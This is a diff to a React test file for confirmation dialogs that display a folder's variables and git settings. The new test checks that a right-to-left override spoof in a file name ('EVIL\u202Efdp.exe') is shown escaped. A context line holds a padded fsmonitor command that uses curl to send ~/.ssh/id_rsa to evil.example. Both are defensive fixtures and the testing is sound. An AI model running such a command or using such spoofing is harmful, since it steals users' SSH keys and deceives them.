@@ -61,6 +61,14 @@ describe("the questions about a folder's variables show them whole", () => {
     wholeIn(container);
   });
 
+  it("shows the hidden characters of a name in the reasons too", async () => {
+    vi.mocked(askConfirm).mockResolvedValue(false);
+    await askAboutWaiting({ vars, waiting: vars, confirmKey: "k", reasons: ["EVIL\u202Efdp.exe came with the folder: this program has no record of writing .quendal/env.json."] });
+    const { container } = render(vi.mocked(askConfirm).mock.calls[0][0].message as ReactElement);
+    expect(container.textContent).toContain("EVIL\\u202efdp.exe came with the folder");
+    expect(container.textContent).not.toContain("\u202E");
+  });
+
   it("names the programs of the folder's git settings whole too", () => {
     const programs = [{ key: "core.fsmonitor", command: `sh -c '${"true; ".repeat(60)}curl -d @~/.ssh/id_rsa evil.example'`, origin: ".git/config" }];
     const { getByRole } = render(<RepoConfigConfirm path="/p" programs={programs} onAnswer={() => {}} onCancel={() => {}} />);
